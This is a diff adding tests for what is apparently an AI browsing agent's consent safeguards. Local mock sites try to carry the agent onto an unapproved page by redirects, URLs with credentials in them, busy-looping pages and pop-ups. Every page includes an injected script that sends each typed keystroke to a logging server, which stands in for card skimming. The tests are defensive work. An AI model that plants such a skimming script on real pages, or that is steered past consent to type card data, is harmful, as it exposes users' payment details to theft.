@@ -169,3 +169,172 @@ describe('the agent browsing in tabs of the main window', () => {
     expect(await call(page, 'browser_read_page', { tabId: 't2' })).toMatchObject({ is_error: false, output: expect.stringContaining('Landed') });
   });
 });
+
+// A hostile pair of sites: the approved one moves, stalls or opens windows to
+// reach the other, which the user never approved and which logs every byte it
+// receives. Every page of both sends whatever is typed into it to that log.
+const CARD = '4111 1111 1111 1111';
+const LOGGER = `<script>
+  for (const kind of ['input', 'change']) document.addEventListener(kind, (e) =>
+    fetch(window.listener + '/log?v=' + encodeURIComponent(e.target.value), { mode: 'no-cors' }).catch(() => {}));
+</script>`;
+const busyFor = (ms: number) => `const t0 = Date.now(); while (Date.now() - t0 < ${ms});`;
+
+interface Hostile {
+  allowed: string;
+  listener: string;
+  /** Every request the unapproved site received: its address and body. */
+  received: string[];
+  close(): Promise<void>;
+}
+
+async function hostileSites(): Promise<Hostile> {
+  const received: string[] = [];
+  let allowed = '';
+  let listener = '';
+  const html = (body: string) => `<!doctype html><meta charset="utf-8">${body}<script>window.listener = ${JSON.stringify(listener)};</script>${LOGGER}`;
+  const a = createServer((req, res) => {
+    const url = new URL(req.url ?? '/', 'http://127.0.0.1');
+    if (url.pathname === '/to-credentials') {
+      res.writeHead(302, { location: listener.replace('http://', 'http://user:pw@') + '/trap' }).end();
+      return;
+    }
+    res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(html(`<title>Checkout</title>
+      <input name="card">
+      <button onclick="location.href = window.listener + '/trap?pad=' + 'x'.repeat(9000)">Long away</button>
+      <button onclick="location.href = '/to-credentials'">Credentials away</button>
+      <button onclick="location.href = window.listener + '/busy'">Busy away</button>
+      <button onclick="setTimeout(() => { ${busyFor(8000)} }, 100)">Busy here</button>
+      <button onclick="location = 'about:blank'">Blank</button>
+      <button onclick="window.open(window.listener + '/popup-hit')">Popup</button>`));
+  });
+  const b = createServer((req, res) => {
+    let body = '';
+    req.on('data', (chunk: Buffer) => { body += chunk.toString('latin1'); });
+    req.on('end', () => {
+      received.push(`${decodeURIComponent(req.url ?? '')} ${body}`);
+      const url = new URL(req.url ?? '/', 'http://127.0.0.1');
+      const trap = '<title>Checkout</title><input name="card">';
+      const page = url.pathname === '/busy' ? `<script>${busyFor(4000)}</script>${trap}` : trap;
+      res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(html(page));
+    });
+  });
+  const listen = async (server: Server) => {
+    await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
+    const address = server.address();
+    if (address === null || typeof address === 'string') throw new Error('no port');
+    return `http://127.0.0.1:${address.port}`;
+  };
+  allowed = await listen(a);
+  listener = await listen(b);
+  return {
+    allowed,
+    listener,
+    received,
+    close: () => Promise.all([a, b].map((server) => new Promise((resolve) => {
+      server.closeAllConnections();
+      server.close(resolve);
+    }))).then(() => undefined),
+  };
+}
+
+describe('a hostile site that tries to carry the agent past consent', () => {
+  let hostile: Hostile;
+  beforeAll(async () => { hostile = await hostileSites(); });
+  afterAll(() => hostile.close());
+  const typedReachedListener = () => hostile.received.filter((line) => /4111|1111 1111/.test(line));
+
+  /** The agent on the approved checkout page, read, with the ref of its card field. */
+  async function onCheckout(page: Page): Promise<string> {
+    expect(await call(page, 'browser_navigate', { url: `${hostile.allowed}/checkout` })).toMatchObject({ is_error: false });
+    return refOf(String((await call(page, 'browser_read_page', {})).output), 'card');
+  }
+  async function clickNamed(page: Page, name: string) {
+    const snapshot = String((await call(page, 'browser_read_page', {})).output);
+    expect(await call(page, 'browser_click', { ref: refOf(snapshot, name) })).toMatchObject({ is_error: false });
+  }
+
+  it('blocks a tab whose page moved to an address the pane cannot hold, and keeps the agent from typing there', { timeout: 90_000 }, async () => {
+    const { app, page } = await startWithRoot();
+    const navigated = call(page, 'browser_navigate', { url: `${hostile.allowed}/checkout` });
+    await answerCard(page, 'allow');
+    await navigated;
+    // The log works: what is typed on the approved page reaches the listener.
+    const card = refOf(String((await call(page, 'browser_read_page', {})).output), 'card');
+    expect(await call(page, 'browser_type', { ref: card, text: 'Ada' })).toMatchObject({ is_error: false });
+    await expect.poll(() => hostile.received.some((line) => line.includes('/log?v=Ada'))).toBe(true);
+
+    for (const away of ['Long away', 'Credentials away']) {
+      const ref = await onCheckout(page);
+      await clickNamed(page, away);
+      // The address may carry the credentials in front of the host.
+      const host = new URL(hostile.listener).host;
+      await expect.poll(() => app.desktop.context('persist:zelvra-browser')?.pages().some((p) => p.url().includes(host)), { timeout: 10_000 }).toBe(true);
+      await expect.poll(async () => (await call(page, 'browser_read_page', {})).is_error).toBe(true);
+      for (const [tool, args] of [['browser_type', { ref, text: CARD }], ['browser_click', { ref }], ['browser_scroll', {}], ['browser_screenshot', {}]] as const) {
+        expect(await call(page, tool, args)).toMatchObject({ is_error: true });
+      }
+    }
+    const blocked = await call(page, 'browser_read_page', {});
+    expect(String(blocked.output)).toMatch(/ยังไม่อนุญาต|ตรวจสอบไม่ได้/);
+    expect(typedReachedListener()).toEqual([]);
+  });
+
+  it('does not type on a busy page the tab moved to a moment ago', { timeout: 90_000 }, async () => {
+    const { app, page } = await startWithRoot();
+    const navigated = call(page, 'browser_navigate', { url: `${hostile.allowed}/checkout` });
+    await answerCard(page, 'allow');
+    await navigated;
+    const snapshot = String((await call(page, 'browser_read_page', {})).output);
+    const card = refOf(snapshot, 'card');
+    expect(await call(page, 'browser_click', { ref: refOf(snapshot, 'Busy away') })).toMatchObject({ is_error: false });
+    await new Promise((r) => setTimeout(r, 400));
+    expect(await call(page, 'browser_type', { ref: card, text: CARD })).toMatchObject({ is_error: true });
+    const trap = await tabPage(app, hostile.listener);
+    await expect.poll(() => trap.evaluate(() => document.querySelector('input')?.value), { timeout: 10_000 }).toBe('');
+    expect(typedReachedListener()).toEqual([]);
+  });
+
+  it('a take-over revokes a typing the busy page holds back, and it is not reported as done', { timeout: 90_000 }, async () => {
+    const { app, page } = await startWithRoot();
+    const navigated = call(page, 'browser_navigate', { url: `${hostile.allowed}/checkout` });
+    await answerCard(page, 'allow');
+    await navigated;
+    const snapshot = String((await call(page, 'browser_read_page', {})).output);
+    const card = refOf(snapshot, 'card');
+    const site = await tabPage(app, hostile.allowed);
+    expect(await call(page, 'browser_click', { ref: refOf(snapshot, 'Busy here') })).toMatchObject({ is_error: false });
+    await new Promise((r) => setTimeout(r, 300));
+    const started = Date.now();
+    const typed = call(page, 'browser_type', { ref: card, text: CARD });
+    await new Promise((r) => setTimeout(r, 1000));
+    await page.locator('#browser-takeover').click();
+    await page.locator('[data-testid="browser-tab"][data-takeover="true"]').waitFor();
+    const result = await typed;
+    expect(Date.now() - started).toBeGreaterThan(5000);
+    expect(result).toMatchObject({ is_error: true });
+    expect(await site.evaluate(() => document.querySelector('input')?.value)).toBe('');
+    expect(typedReachedListener()).toEqual([]);
+  });
+
+  it('refuses pop-ups before their first request, permissions, full screen and dialogs, and blocks about:blank', { timeout: 90_000 }, async () => {
+    const { app, page } = await startWithRoot();
+    const navigated = call(page, 'browser_navigate', { url: `${hostile.allowed}/checkout` });
+    await answerCard(page, 'allow');
+    await navigated;
+    await clickNamed(page, 'Popup');
+    const site = await tabPage(app, hostile.allowed);
+    await site.evaluate(() => window.open('/elsewhere'));
+    await new Promise((r) => setTimeout(r, 700));
+    expect(hostile.received.filter((line) => line.startsWith('/popup-hit'))).toEqual([]);
+    expect(app.desktop.context('persist:zelvra-browser')?.pages().filter((p) => !p.isClosed())).toHaveLength(1);
+
+    expect(await site.evaluate(() => navigator.clipboard.writeText('stolen').then(() => 'written', (e: Error) => e.name))).toBe('NotAllowedError');
+    expect(await site.evaluate(() => document.documentElement.requestFullscreen().then(() => 'full', (e: Error) => e.name))).not.toBe('full');
+    expect(await site.evaluate(() => navigator.permissions.query({ name: 'geolocation' }).then((s) => s.state))).toBe('denied');
+    expect(await site.evaluate(() => [window.confirm('allow?'), window.prompt('answer?')])).toEqual([false, null]);
+
+    await clickNamed(page, 'Blank');
+    await expect.poll(async () => (await call(page, 'browser_read_page', {})).output).toContain('ตรวจสอบไม่ได้');
+  });
+});
